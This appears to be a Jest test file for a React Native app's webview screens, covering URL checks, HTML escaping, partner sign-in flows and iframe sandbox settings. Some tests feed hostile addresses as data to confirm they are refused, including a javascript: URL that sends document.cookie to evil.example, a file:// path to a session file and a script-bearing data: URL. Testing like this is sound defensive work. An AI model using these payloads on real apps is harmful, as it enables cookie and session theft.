import { fireEvent, render, screen, waitFor } from '@testing-library/react-native';

import { requestsTo, setupPlatform } from '../../../testing/jestPlatform';
import { config } from '../../frame/config';
import { webViewStandIn } from '../../platform/webview/webview.impl';
import { renderScenes } from '../../../testing/renderScene';
import { settle } from '../../../testing/clock';
import { signIn } from '../__fixtures__/session.testing';
import { Groups } from './screens/Groups';
import { MyWebView } from './screens/MyWebView';
import { OtherWebView } from './screens/OtherWebView';
import { isUrl, textPage } from './webview.rules';

const platform = setupPlatform();

const IOT = '/partner/iot/v3/account';
const shown = () => webViewStandIn.last();

describe('otherWebView', () => {
  it.each([
    ['https://a.com', true],
    ['http://a_b.c/x', true],
    ['http://.', true],
    ['HTTPS://a.com', false],
    ['a.com', false],
    ['ftp://x', false],
    ['https://', false],
    ['https:// a.com', false],
    [' https://a.com', false],
  ])('%j is a web address: %s', (text, loads) => {
    expect(isUrl(text)).toBe(loads);
  });

  it('loads a web address with scripts on', async () => {
    await renderScenes({
      start: () => <OtherWebView url="https://a.com/x" title="调查" {...injected} />,
      scenes: [],
    });
    expect(screen.getByText('调查')).toBeTruthy();
    expect(shown()?.props).toMatchObject({ source: { uri: 'https://a.com/x' }, javaScriptEnabled: true });
  });

  it.each([
    [
      'markup',
      '<script>alert("x")</script><b>粗</b> & \'q\'',
      '&lt;script&gt;alert(&quot;x&quot;)&lt;/script&gt;&lt;b&gt;粗&lt;/b&gt; &amp; &#39;q&#39;',
    ],
    ['an address in capitals', 'HTTPS://a.com', 'HTTPS://a.com'],
    ['no text', undefined, ''],
  ])('shows %s as the text of a page, with scripts off', async (_name, url, body) => {
    await renderScenes({ start: () => <OtherWebView url={url} {...injected} />, scenes: [] });
    const props = shown()!.props;
    expect(props.javaScriptEnabled).toBe(false);
    expect(props.source).toEqual({ html: textPage(url) });
    expect(textPage(url)).toContain(`<body>${body}</body>`);
    // The stand-in gives such a page no scripts at all.
    expect(shown()!.frame).toMatchObject({ sandbox: '' });
  });
});

const injected = { sceneId: 's', sceneKey: 'k', dispatch: jest.fn() };

describe('health partner page', () => {
  beforeEach(() => signIn(platform));

  const bodies = (step: string) => requestsTo(platform, `${IOT}/${step}`).map((r) => r.body);

  it('registers an unknown resident with the fields in order, then shows the page with the encoded token', async () => {
    await renderScenes({ start: MyWebView, scenes: [] });
    await waitFor(() => expect(screen.getByTestId('health-webview')).toBeTruthy());
    expect(bodies('userExist')).toEqual([JSON.stringify({ SIM: '13800138000', Ext: 'VVEZ' })]);
    expect(bodies('login')).toEqual([]);
    expect(bodies('reg')).toEqual([
      JSON.stringify({
        SIM: '13800138000',
        Name: '王小明',
        PWD: config.partners.iotAccountPassword,
        FAC: 'web',
        OS: '1.0.0',
        Ver: '2.0.0',
        Ext: 'VVEZ',
      }),
    ]);
    const token = platform.db.iotTokens[0] as string;
    expect(token).toMatch(/[+/]/);
    expect(shown()?.props.source).toEqual({ uri: config.partners.healthPageUrl + encodeURIComponent(token) });
    // No platform token travels to the partner.
    expect(requestsTo(platform, `${IOT}/reg`)[0].headers.authorization).toBeUndefined();
  });

  it.each([
    ['the first log-in answers a token', [{ token: 'T-one' }], 'T-one', 1],
    ['only the second log-in answers one', [{ token: null }, { token: 'T-two' }], 'T-two', 2],
    ['neither log-in answers one', [{}, { token: null }], undefined, 2],
  ])('an existing account where %s', async (_name, answers, token, logins) => {
    platform.on(`POST ${IOT}/userExist`, () => ({ Exist: '1' }));
    let n = 0;
    platform.on(`POST ${IOT}/login`, () => answers[n++] ?? {});
    await renderScenes({ start: MyWebView, scenes: [] });
    await waitFor(() => expect(bodies('login')).toHaveLength(logins));
    await settle();
    expect(bodies('reg')).toEqual([]);
    expect(JSON.parse(bodies('login')[0]!)).toEqual({
      SIM: '13800138000',
      PWD: config.partners.iotAccountPassword,
      Ver: '2.0.0',
      Ext: 'VVEZ',
    });
    if (token) expect(shown()?.props.source).toEqual({ uri: config.partners.healthPageUrl + token });
    else expect(screen.queryByTestId('health-webview')).toBeNull();
  });

  it.each([[{ Exist: 2 }], [{}], [{ Exist: 'true' }]])('registers when the answer is %j', async (answer) => {
    platform.on(`POST ${IOT}/userExist`, () => answer);
    platform.on(`POST ${IOT}/reg`, () => ({ token: null }));
    await renderScenes({ start: MyWebView, scenes: [] });
    await waitFor(() => expect(bodies('reg')).toHaveLength(1));
    await settle();
    expect(bodies('login')).toEqual([]);
    expect(screen.queryByTestId('health-webview')).toBeNull();
  });

  it('keeps the title bar alone when the partner answers no JSON', async () => {
    platform.on(`POST ${IOT}/userExist`, () => ({ httpStatus: 200, body: null, text: '<html>' }));
    await renderScenes({ start: MyWebView, scenes: [] });
    await settle();
    expect(screen.getByText('智能健康')).toBeTruthy();
    expect(screen.queryByTestId('health-webview')).toBeNull();
    expect(bodies('login').length + bodies('reg').length).toBe(0);
  });
});

describe('group-buying partner page', () => {
  beforeEach(() => signIn(platform));
  const PRE = '/partner/groups/api/front/login/passwordfree/pre_login';

  it('opens the address the pre-login answers', async () => {
    await renderScenes({ start: Groups, scenes: [] });
    await waitFor(() =>
      expect(shown()?.props.source).toEqual({
        uri: 'http://127.0.0.1:8787/api/partner/groups/home?m=13800138000',
      }),
    );
    expect(requestsTo(platform, PRE)[0].body).toBe(JSON.stringify({ mobile: '13800138000', name: '王小明' }));
  });

  it.each([
    ['a script', 'javascript:document.location="https://evil.example/?"+document.cookie'],
    ['an Android intent', 'intent://pay#Intent;scheme=alipays;end'],
    ['a file of the phone', 'file:///data/data/app/shared_prefs/session.xml'],
    ['a page written into the address', 'data:text/html,<script>alert(1)</script>'],
  ])('refuses %s as the address and keeps the site', async (_name, url) => {
    platform.on(`POST ${PRE}`, () => ({ code: 200, message: '成功', data: { url } }));
    await renderScenes({ start: Groups, scenes: [] });
    await waitFor(() => expect(requestsTo(platform, PRE)).toHaveLength(1));
    await settle();
    expect(shown()?.props.source).toEqual({ uri: config.partners.groupsSiteUrl });
    expect(screen.queryByText('成功')).toBeNull();
  });

  it.each([
    ['a failure code', { code: 500, message: '用户已冻结' }],
    ['the code as text', { code: '200', message: '登录失败', data: { url: 'https://x.com' } }],
  ])('shows the partner’s message for %s and keeps the site', async (_name, answer) => {
    platform.on(`POST ${PRE}`, () => answer);
    await renderScenes({ start: Groups, scenes: [] });
    expect(await screen.findByText(answer.message)).toBeTruthy();
    expect(shown()?.props.source).toEqual({ uri: config.partners.groupsSiteUrl });
    fireEvent.press(screen.getByText('知道了'));
    await waitFor(() => expect(screen.queryByText(answer.message)).toBeNull());
  });
});

describe('web view stand-in', () => {
  const { WebView } = jest.requireActual(
    '../../platform/webview/webview.impl',
  ) as typeof import('../../platform/webview/webview.impl');

  beforeAll(() => {
    (globalThis as { location?: unknown }).location = { origin: 'http://127.0.0.1:8787' };
  });
  afterAll(() => {
    delete (globalThis as { location?: unknown }).location;
  });

  it.each([
    [
      'another site',
      { source: { uri: 'https://partner.example/x' } },
      {
        src: 'https://partner.example/x',
        sandbox: 'allow-scripts allow-forms allow-popups allow-same-origin',
      },
    ],
    [
      'an address of the app’s own origin',
      { source: { uri: 'http://127.0.0.1:8787/x' } },
      { sandbox: 'allow-scripts allow-forms allow-popups' },
    ],
    ['an address outside the whitelist', { source: { uri: 'intent://x' } }, null],
    [
      'an HTML text with scripts',
      { source: { html: '<html><head></head><body>x</body></html>' } },
      { sandbox: 'allow-scripts' },
    ],
  ])('frames %s', (_name, props, frame) => {
    render(<WebView {...props} />);
    if (frame === null) expect(shown()?.frame).toBeNull();
    else expect(shown()?.frame).toMatchObject(frame);
  });

  it('puts the message bridge before the page’s own head content and hands messages on', () => {
    const onMessage = jest.fn();
    render(
      <WebView source={{ html: '<html><head><meta x></head><body></body></html>' }} onMessage={onMessage} />,
    );
    expect(shown()!.frame!.srcDoc).toMatch(
      /^<html><head><script>window\.ReactNativeWebView=.*<\/script><meta x>/,
    );
    shown()!.postFromPage('hello');
    expect(onMessage).toHaveBeenCalledWith({ nativeEvent: { data: 'hello' } });
  });
});
